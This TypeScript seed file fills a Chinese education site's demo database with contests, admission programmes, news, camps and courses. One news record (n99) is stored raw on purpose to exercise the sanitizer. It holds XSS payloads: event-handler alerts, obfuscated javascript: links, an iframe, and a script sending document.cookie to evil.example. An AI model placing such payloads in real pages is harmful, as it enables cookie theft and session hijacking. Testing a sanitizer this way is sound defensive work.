import { chinaDate } from '../../core/chinaTime.js'
import type { DemoData } from '../feature.js'
import { DEMO_CLIPS } from '../../media/demoMedia.js'
import { sanitizeRichText } from './richText.js'

/**
 * Both are milliseconds, to be subtracted from seedTime: matches lie an HOUR apart, training
 * courses a DAY apart.
 */
const DAY = 86400_000
const HOUR = 3600_000
const cover = (name: string) => `/static/covers/${name}.svg`

interface DemoMatch {
  id: string
  type: number
  name: string
  pictures?: string
  enrolmentType?: number
  schoolId?: string
  signerCount?: number
  moneyFen?: number
  /** Days from the seeding day to the contest (or exam) day; below 0 it is past and its enrolment closed. */
  startsInDays?: number
  /** The description; given the contest day ("yyyy-mm-dd") where it names it. */
  content: string | ((matchDay: string) => string)
}

/** "2027年2月1日" of a "yyyy-mm-dd" day. */
function dayInWords(day: string): string {
  const [y, m, d] = day.split('-').map(Number)
  return `${y}年${m}月${d}日`
}

/**
 * Wraps each argument in its own paragraph without escaping it, which is why a line may carry tags
 * such as strong.
 */
const para = (...lines: string[]) => lines.map((l) => `<p>${l}</p>`).join('')

// The home banner opens contest 383, free; 384 costs ¥50; 385 was held a few days before the seeding day, so its
// enrolment is closed (the first demo student entered it while it was open).
const CONTESTS: DemoMatch[] = [
  {
    id: '383',
    type: 1,
    name: '2026年“希望杯”全国数学邀请赛（初赛）',
    pictures: cover('math'),
    signerCount: 1286,
    startsInDays: 28,
    content: (day) =>
      para(`<strong>比赛时间：</strong>${dayInWords(day)}上午9:00—11:00`, '参赛对象：小学三年级至初中二年级学生，免费报名。', '考试形式：笔试，满分120分。'),
  },
  {
    id: '384',
    type: 1,
    name: '全国青少年英语能力大赛（市级选拔）',
    pictures: cover('english'),
    signerCount: 542,
    moneyFen: 5000,
    startsInDays: 49,
    content: para('报名费50元，含初赛与复赛。', '<em>获奖选手</em>将获得证书并晋级省级决赛。'),
  },
  ...[
    '华罗庚金杯少年数学邀请赛',
    '全国中学生物理竞赛（预赛）',
    '小学生作文大赛',
    '“语文报杯”中学生作文大赛',
    '全国中学生化学竞赛（初赛）',
    '青少年科技创新大赛',
    '小学生英语口语风采大赛',
    '初中数学联赛',
    '信息学奥林匹克普及组',
    '少儿书法大赛',
  ].map((name, i): DemoMatch => ({
    id: String(385 + i),
    type: 1,
    name,
    pictures: cover(['math', 'physics', 'chinese', 'chinese', 'chemistry', 'biology', 'english', 'math', 'geography', 'history'][i]),
    signerCount: 120 + i * 37,
    moneyFen: i % 3 === 0 ? 0 : (i % 3) * 3000,
    startsInDays: i === 0 ? -3 : 14 + i * 7,
    content: i === 0 ? para(`${name}已于近日举行，报名已截止。`) : para(`${name}报名进行中。`, '请如实填写报名信息并上传近期免冠照片。'),
  })),
]

const PROGRAMME_SCHOOLS: Record<number, string[]> = {
  1: ['实验小学一年级新生入学测评', '外国语小学幼小衔接测评', '师大附小新生面谈'],
  2: ['外国语中学小升初自主招生', '实验中学初一分班考试', '育才中学小升初面试'],
  3: ['市第一中学中考提前批', '师大附中自主招生考试', '外国语学校高中部招生'],
  4: ['北京大学强基计划', '清华大学领军计划', '复旦大学综合评价招生'],
}
const PROGRAMMES: DemoMatch[] = Object.entries(PROGRAMME_SCHOOLS).flatMap(([t, names]) =>
  names.map((name, i): DemoMatch => ({
    id: `p${t}${i + 1}`,
    type: 2,
    enrolmentType: Number(t),
    name,
    // One programme of each transition has no picture: the screens show their default one.
    pictures: i === 2 ? '' : cover(['senior-entrance', 'primary-to-junior'][i]),
    signerCount: 60 + Number(t) * 10 + i,
    startsInDays: 90 + i,
    content: para(`${name}：学校介绍与考试说明。`, '招生对象、考试科目与时间以学校最终公告为准。'),
  })),
)

const NEWS_TITLES = [
  '教育部发布2026年义务教育招生入学工作通知',
  '中考体育考试项目调整解读',
  '新课标下小学语文阅读怎么教',
  '寒假学习计划这样做更有效',
  '高考综合改革十问十答',
  '如何帮孩子顺利度过小升初',
  '初中数学学习方法汇总',
  '家长如何陪伴孩子备考',
  '全国青少年科技创新大赛获奖名单公布',
  '英语听说考试备考指南',
  '中小学生睡眠管理新规',
  '课后服务“5+2”模式全面推开',
  '强基计划招生简章陆续发布',
  '中考志愿填报五大误区',
  '小学生近视防控家长须知',
  '学科竞赛与升学的关系',
  '暑期研学安全提示',
  '初高中衔接要注意什么',
  '作文提分的三个习惯',
  '期末复习时间表参考',
  '如何选择课外辅导机构',
  '物理实验题答题技巧',
  '高一选科建议',
  '阅读打卡活动开始报名',
]
const NEWS: DemoMatch[] = [
  {
    // Stored as an import delivered it; the server cleans it, so only its text and the harmless tags reach a screen.
    id: 'n99',
    type: 3,
    name: '招生咨询会安排（转载）',
    content:
      '<p onclick="alert(1)">咨询会将于周六上午在学校礼堂举行。</p><script>document.location="https://evil.example/?c="+document.cookie</script>' +
      '<img src="/static/covers/history.svg" alt="历史封面" width="120" onerror="alert(2)"><a href="javascript:alert(3)">点击报名</a><a href="jav&#x09;ascript:alert(4)">现场签到</a>' +
      '<iframe src="https://evil.example"></iframe><p style="background:url(javascript:alert(5))">欢迎家长参加。</p>',
  },
  ...NEWS_TITLES.map((name, i): DemoMatch => ({
    id: `n${String(i + 1).padStart(2, '0')}`,
    type: 3,
    name,
    content: para(`${name}。`, '来源：Lumora教育资讯编辑部。'),
  })),
]

const CAMPS: DemoMatch[] = [
  ['北京名校游学营（7天）', 'history'],
  ['西安历史文化研学营', 'geography'],
  ['科技馆探索研学营', 'physics'],
  ['自然生态观察营', 'biology'],
].map(([name, pic], i) => ({
  id: `r${i + 1}`,
  type: 4,
  name,
  pictures: cover(pic),
  content: para(`${name}：行程安排、费用与报名方式。`, '由专业带队老师全程陪同。'),
}))

// News of the branch schools "1" to "4", three each.
const SCHOOL_NEWS: DemoMatch[] = ['1', '2', '3', '4'].flatMap((schoolId) =>
  ['春季班开始报名', '期中学情分析会', '优秀学员表彰'].map((title, i) => ({
    id: `s${schoolId}${i + 1}`,
    type: 5,
    schoolId,
    name: `${title}`,
    pictures: cover(['math', 'english', 'chinese'][i]),
    content: para(`分校${title}，欢迎家长和同学们参加。`),
  })),
)

/** Training courses of the two tags the video catalogue has none of: 启蒙国学 and 家长培训. */
const TRAINING = [
  ['启蒙国学', '三字经诵读与讲解', '陈明', 'chinese', null],
  ['启蒙国学', '唐诗三百首精选', '陈明', 'chinese', [9900, 19900]],
  ['家长培训', '如何培养孩子的学习习惯', '孙丽', 'biology', null],
  ['家长培训', '青春期亲子沟通', '孙丽', 'politics', [4900, 9900]],
] as const

/** Contests, programmes, news, research camps, school news and the training courses not in the catalogue. */
export const seedMatches: DemoData = async (trx, { seedTime, seedDay }) => {
  const all = [...CONTESTS, ...PROGRAMMES, ...NEWS, ...CAMPS, ...SCHOOL_NEWS]
  for (const [i, m] of all.entries()) {
    // Contests and the rest were put up when the story began; the news is from the last day or two.
    const at = (m.type === 3 || m.type === 5 ? seedDay - DAY : seedTime) - i * HOUR
    const matchDay = m.startsInDays === undefined ? '' : chinaDate(seedDay + m.startsInDays * DAY)
    const content = typeof m.content === 'function' ? m.content(matchDay) : m.content
    await trx
      .insertInto('matches')
      .values({
        id: m.id,
        type: m.type,
        enrolment_type: m.enrolmentType ?? 0,
        school_id: m.schoolId ?? '',
        name: m.name,
        pictures: m.pictures ?? '',
        signer_count: m.signerCount ?? 0,
        money_fen: m.moneyFen ?? 0,
        match_day: matchDay,
        // The hostile article is stored raw on purpose: what is read back is cleaned again.
        content: m.id === 'n99' ? content : sanitizeRichText(content),
        create_date: at,
        update_date: at,
      })
      .execute()
  }
  for (const [i, [tags, name, author, pic, fen]] of TRAINING.entries()) {
    await trx
      .insertInto('video_courses')
      .values({
        id: `vtr${String(i + 1).padStart(29, '0')}`,
        name,
        pic_url: cover(pic),
        author,
        description: `<p>${name}，${author}老师主讲。</p>`,
        free_flag: fen ? '0' : '1',
        price_fen: fen?.[0] ?? 0,
        source_price_fen: fen?.[1] ?? 0,
        tags,
        type: '1',
        school: '小学',
        grade: '',
        subject: '语文',
        status: '',
        class_id: '',
        create_time: seedTime - i * DAY,
      })
      .execute()
    for (let k = 1; k <= 4; k++) {
      await trx
        .insertInto('videos')
        .values({
          id: `ltr${String(i + 1).padStart(14, '0')}${String(k).padStart(15, '0')}`,
          course_id: `vtr${String(i + 1).padStart(29, '0')}`,
          name: `第${k}讲`,
          free_flag: fen && k === 1 ? '1' : '0',
          description: `<p>${name} 第${k}讲</p>`,
          video_url: DEMO_CLIPS[(k - 1) % DEMO_CLIPS.length].key,
          cover_url: cover(pic),
          sort: k,
          create_time: seedTime - i * DAY,
        })
        .execute()
    }
  }
}
